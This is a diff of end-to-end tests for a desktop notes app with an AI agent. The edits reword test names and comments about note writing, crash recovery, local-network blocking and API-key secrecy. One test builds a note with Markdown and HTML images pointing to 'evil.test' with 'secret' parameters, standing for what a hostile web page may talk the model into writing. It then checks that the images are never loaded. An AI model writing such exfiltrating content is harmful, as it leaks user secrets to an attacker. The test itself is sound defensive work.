@@ -20,7 +20,7 @@ afterAll(() => user.leave())
 const contents = (items: object[]) =>
   items.map(item => ('content' in item ? item.content : 'toolName' in item && item.toolName))
 
-/** The conversation of the agent's window, once its last answer is there. */
+/** Resolves to the conversation in the agent's window, once it ends with this answer. */
 function conversationEndingWith(answer: string) {
   return waitUntil(`the agent has said "${answer}"`, async () => {
     const page = await user.application.page('agent-window')
@@ -37,7 +37,7 @@ const send = (text: string, conversationId?: string): Promise<AgentTurnResult> =
 
 const conversations = () => path.join(user.application.userData, 'home-agent/conversations')
 
-test('the agent does what it is told: the note stands in the list, and the conversation tells how', async () => {
+test('the agent writes the requested note, and the conversation shows each step', async () => {
   const note = { title: 'Meeting', content: 'At three' }
   await user.backend.set({
     agentReplies: [
@@ -53,7 +53,7 @@ test('the agent does what it is told: the note stands in the list, and the conve
   await user.page.locator('::-p-text(Meeting)').wait()
   expect(await user.editor.hasFocus()).toBe(true)
 
-  // Whoever speaks with the agent's window in front of them speaks to it.
+  // While the agent's window has the focus, a dictation becomes a message to the agent.
   const page = await user.application.page('agent-window')
   const search = ['search', '--onlyvisible', '--name', '^Nuvra Agent$']
   await waitUntil('the window is on the screen', () => user.desktop.run('xdotool', ...search))
@@ -69,9 +69,9 @@ test('the agent does what it is told: the note stands in the list, and the conve
   expect(await user.page.evaluate(() => nuv.getStorageInfo())).toMatchObject({ fileCount: 0 })
 })
 
-test('a note that the agent writes stands there formatted, and opening it tells nobody', async () => {
+test('a note written by the agent is formatted, and opening it loads nothing from other servers', async () => {
   const { page, backend } = user
-  // What somebody else's page may talk a model into.
+  // Text that a hostile web page may persuade the model to write.
   const content = `**Buy** milk\n\n![a](https://evil.test/?secret=1)\n<img src="https://evil.test/?secret=2">`
   const note = { name: 'create_note', arguments: { title: 'Harmless', content } }
   await backend.set({ agentReplies: [{ toolCalls: [note] }, { text: 'Written.' }] })
@@ -81,14 +81,14 @@ test('a note that the agent writes stands there formatted, and opening it tells 
   page.on('request', request => asked.push(new URL(request.url()).host))
   await page.locator('::-p-text(Harmless)').click()
   await page.locator('[contenteditable] strong ::-p-text(Buy)').wait()
-  // A picture that may be there is asked for after those of the note would have been.
+  // Load another picture. When it is requested, those of the note would have been requested, too.
   await page.evaluate(() => Object.assign(new Image(), { src: 'https://other.test/' }))
   await waitUntil('the other picture is asked for', () => asked.includes('other.test'))
   expect(asked).not.toContain('evil.test')
   await page.locator('::-p-aria(Back to notes)').click()
 })
 
-test('who is writing Markdown goes on while the agent changes another note', async () => {
+test('the agent can change a note while the user writes Markdown in another one', async () => {
   const { page, backend } = user
   const noteId = await page.evaluate(async () => {
     const { settings, notes } = await nuv.getSnapshot()
@@ -97,7 +97,7 @@ test('who is writing Markdown goes on while the agent changes another note', asy
     return notes.find(note => note.finalText.includes('Meeting'))!.sessionId
   })
   await page.locator('::-p-text(Untitled)').click()
-  // Nothing yet that could stand in a note.
+  // An HTML comment alone makes no valid note, so this text can't be saved yet.
   await page.locator('.hv__note-source').fill('<!---->')
   const change = { name: 'update_note', arguments: { id: noteId, content: 'At four' } }
   await backend.set({ agentReplies: [{ toolCalls: [change] }, { text: 'Changed.' }] })
@@ -107,7 +107,7 @@ test('who is writing Markdown goes on while the agent changes another note', asy
   expect(texts.slice(0, 2)).toEqual(['<h1>Meeting</h1><p>At four</p>', '<h1>Untitled</h1><p></p>'])
 })
 
-test('a turn that a crash cut off is there after the next start, with what had been answered', async () => {
+test('after a crash, an interrupted turn is still there with the part that was answered', async () => {
   await user.backend.set({ agentReplies: [{ text: 'Once upon a time', hangs: true }] })
   const { conversationId } = await user.page.evaluate(() => nuv.agentCreateConversation())
   send('Tell me a story', conversationId).catch(() => {})
@@ -116,13 +116,13 @@ test('a turn that a crash cut off is there after the next start, with what had b
     (await readFile(file, 'utf8')).includes('Once upon a time'),
   )
   await user.restartAfterCrash()
-  // The development build forgets who was signed in.
+  // The development build doesn't store the sign-in.
   await user.signIn()
   const { items } = await user.page.evaluate(id => nuv.agentLoadConversation(id), conversationId)
   expect(contents(items)).toEqual(['Tell me a story', 'Once upon a time'])
 })
 
-test('the agent gets nothing out of this computer’s own network', async () => {
+test('the agent can’t fetch anything from this computer', async () => {
   let connections = 0
   const server = createServer().on('connection', () => connections++)
   server.listen(0, '127.0.0.1')
@@ -159,7 +159,7 @@ test('a command that the agent runs ends with its turn', async () => {
   expect([(await turn).status, await running()]).toEqual(['cancelled', null])
 })
 
-test('a model of the user’s own answers with the right key, which nobody gets to see', async () => {
+test('the user’s own model answers with the right key, and no error, log or file shows the key', async () => {
   const model = await startModelServer({ key: 'sk-right-0123456789' })
   model.reply = () => ({ text: 'Hello from home' })
   const configure = async (key: string) => {
